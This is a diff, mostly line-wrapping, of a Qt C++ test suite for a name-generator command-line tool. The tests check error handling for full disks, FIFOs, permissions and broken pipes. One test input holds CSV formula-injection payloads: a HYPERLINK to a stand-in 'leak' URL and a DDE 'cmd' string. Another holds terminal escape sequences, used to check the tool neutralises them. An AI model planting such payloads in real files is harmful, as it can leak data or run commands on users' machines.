@@ -37,7 +37,8 @@ QStringList entries(const QString &folder)
 
 QString fileType(const QString &path)
 {
-    struct stat status {};
+    struct stat status {
+    };
     if (::lstat(QFile::encodeName(path).constData(), &status) != 0)
         return QStringLiteral("missing");
     if (S_ISLNK(status.st_mode))
@@ -98,7 +99,8 @@ private Q_SLOTS:
         QCOMPARE(entries(disk), QStringList{QStringLiteral("keep.txt")});
 
         // Standard output on the full disk.
-        const Run redirected = f.shell(QStringLiteral("\"$Q\" generate -n 10000 --first a.txt --last b.txt > disk/out.txt"));
+        const Run redirected =
+            f.shell(QStringLiteral("\"$Q\" generate -n 10000 --first a.txt --last b.txt > disk/out.txt"));
         QCOMPARE(redirected.status, 1);
         QCOMPARE(redirected.err, QByteArray("quillfen: No space left on device: 'standard output'\n"));
     }
@@ -123,7 +125,8 @@ private Q_SLOTS:
         QCOMPARE(fileType(f.path(QStringLiteral("tonull"))), QStringLiteral("link"));
 
         QCOMPARE(::mkfifo(QFile::encodeName(f.path(QStringLiteral("fifo"))).constData(), 0600), 0);
-        Run run = f.shell(QStringLiteral("cat fifo > fifo.out & \"$Q\" generate -n 3 --seed 1 --first a.txt --last b.txt -o fifo; s=$?; wait; exit $s"));
+        Run run = f.shell(QStringLiteral("cat fifo > fifo.out & \"$Q\" generate -n 3 --seed 1 --first a.txt --last "
+                                         "b.txt -o fifo; s=$?; wait; exit $s"));
         QCOMPARE(run.status, 0);
         QCOMPARE(fileType(f.path(QStringLiteral("fifo"))), QStringLiteral("fifo"));
         QCOMPARE(readFile(f.path(QStringLiteral("fifo.out"))), three);
@@ -165,14 +168,18 @@ private Q_SLOTS:
         QVERIFY(QDir().mkpath(locked));
         for (const char *name : {"out.txt", "out.xlsx"}) {
             writeFile(locked + QLatin1Char('/') + QString::fromUtf8(name), "old");
-            QVERIFY(QFile::setPermissions(locked + QLatin1Char('/') + QString::fromUtf8(name), QFile::Permissions(0x6666)));
+            QVERIFY(
+                QFile::setPermissions(locked + QLatin1Char('/') + QString::fromUtf8(name), QFile::Permissions(0x6666)));
         }
         QVERIFY(QFile::setPermissions(locked, QFile::Permissions(0x5555)));
         const auto unlock = qScopeGuard([&] { QFile::setPermissions(locked, QFile::Permissions(0x7755)); });
-        const Run text = f.shell(QStringLiteral("runuser -u nobody -- \"$Q\" generate -n 3 --seed 1 --first a.txt --last b.txt -o locked/out.txt"));
+        const Run text = f.shell(QStringLiteral(
+            "runuser -u nobody -- \"$Q\" generate -n 3 --seed 1 --first a.txt --last b.txt -o locked/out.txt"));
         QCOMPARE(text.status, 0);
-        QCOMPARE(readFile(locked + QStringLiteral("/out.txt")), f.run(s({"generate", "-n", "3", "--seed", "1"}) + kLists).out);
-        const Run book = f.shell(QStringLiteral("runuser -u nobody -- \"$Q\" generate -n 3 --first a.txt --last b.txt -o locked/out.xlsx"));
+        QCOMPARE(readFile(locked + QStringLiteral("/out.txt")),
+                 f.run(s({"generate", "-n", "3", "--seed", "1"}) + kLists).out);
+        const Run book = f.shell(
+            QStringLiteral("runuser -u nobody -- \"$Q\" generate -n 3 --first a.txt --last b.txt -o locked/out.xlsx"));
         QCOMPARE(book.status, 0);
         const QByteArray written = readFile(locked + QStringLiteral("/out.xlsx"));
         QVERIFY2(written.startsWith("PK") && written.size() > 1000, written.left(40));
@@ -185,18 +192,20 @@ private Q_SLOTS:
         QTest::addColumn<QByteArray>("cause");
         QTest::newRow("generate, full") << QStringLiteral("\"$Q\" generate --first a.txt --last b.txt > /dev/full")
                                         << QByteArray("No space left on device");
-        QTest::newRow("list, full") << QStringLiteral("\"$Q\" list --first > /dev/full") << QByteArray("No space left on device");
-        QTest::newRow("help, full") << QStringLiteral("\"$Q\" --help > /dev/full") << QByteArray("No space left on device");
+        QTest::newRow("list, full") << QStringLiteral("\"$Q\" list --first > /dev/full")
+                                    << QByteArray("No space left on device");
+        QTest::newRow("help, full") << QStringLiteral("\"$Q\" --help > /dev/full")
+                                    << QByteArray("No space left on device");
         QTest::newRow("generate, closed") << QStringLiteral("\"$Q\" generate -n 5 --first a.txt --last b.txt >&-")
                                           << QByteArray("Bad file descriptor");
         QTest::newRow("list, closed") << QStringLiteral("\"$Q\" list --last >&-") << QByteArray("Bad file descriptor");
-        QTest::newRow("import, closed") << QStringLiteral("\"$Q\" import --first a.txt >&-") << QByteArray("Bad file descriptor");
+        QTest::newRow("import, closed") << QStringLiteral("\"$Q\" import --first a.txt >&-")
+                                        << QByteArray("Bad file descriptor");
         // With SIGPIPE ignored the run ends at the first failed write, not
         // after drawing every name.
-        QTest::newRow("pipe closed, SIGPIPE ignored")
-            << QStringLiteral("trap '' PIPE; \"$Q\" generate -n 2000000000 --first a.txt --last b.txt | head -1 > /dev/null; "
-                              "exit ${PIPESTATUS[0]}")
-            << QByteArray("Broken pipe");
+        QTest::newRow("pipe closed, SIGPIPE ignored") << QStringLiteral(
+            "trap '' PIPE; \"$Q\" generate -n 2000000000 --first a.txt --last b.txt | head -1 > /dev/null; "
+            "exit ${PIPESTATUS[0]}") << QByteArray("Broken pipe");
     }
     void standardOutputFails()
     {
@@ -218,7 +227,8 @@ private Q_SLOTS:
         const QByteArray hostile = "=HYPERLINK(\"http://example.com/?leak\",\"click\")\n=1+2\n+3+4\n-5+6\n@sum(1,2)\n"
                                    "=cmd|'/ccalc'!a0\nMary-Jo\nAnn\n";
         writeFile(f.path(QStringLiteral("hostile.txt")), hostile);
-        const QStringList common = s({"generate", "-n", "8", "--unique", "--seed", "4", "--part", "first", "--first", "hostile.txt"});
+        const QStringList common =
+            s({"generate", "-n", "8", "--unique", "--seed", "4", "--part", "first", "--first", "hostile.txt"});
         const Run text = f.run(common);
         const Run csv = f.run(common + s({"--format", "csv"}));
         QCOMPARE(text.status, 0);
@@ -281,12 +291,15 @@ private Q_SLOTS:
     void controlCharacters()
     {
         ProgramFolder f;
-        writeFile(f.path(QStringLiteral("odd.txt")), "a\x1b]0;title\x07x\nb\xc2\x9b" "2Jy\n");
-        const QStringList arguments = s({"generate", "-n", "2", "--unique", "--seed", "1", "--part", "first", "--first", "odd.txt"});
+        writeFile(f.path(QStringLiteral("odd.txt")), "a\x1b]0;title\x07x\nb\xc2\x9b"
+                                                     "2Jy\n");
+        const QStringList arguments =
+            s({"generate", "-n", "2", "--unique", "--seed", "1", "--part", "first", "--first", "odd.txt"});
         const Run piped = f.run(arguments);
         QCOMPARE(piped.status, 0);
         QVERIFY(piped.out.contains("\x1b]0;title\x07"));
-        const Run terminal = f.shell(QStringLiteral("script -qec '\"$Q\" %1' /dev/null").arg(arguments.join(QLatin1Char(' '))));
+        const Run terminal =
+            f.shell(QStringLiteral("script -qec '\"$Q\" %1' /dev/null").arg(arguments.join(QLatin1Char(' '))));
         QCOMPARE(terminal.status, 0);
         QVERIFY2(terminal.out.contains("A\\x1b]0;title\\x07x") && terminal.out.contains("B\\u009b2jy"), terminal.out);
         QVERIFY(!terminal.out.contains('\x1b') && !terminal.out.contains("\xc2\x9b"));
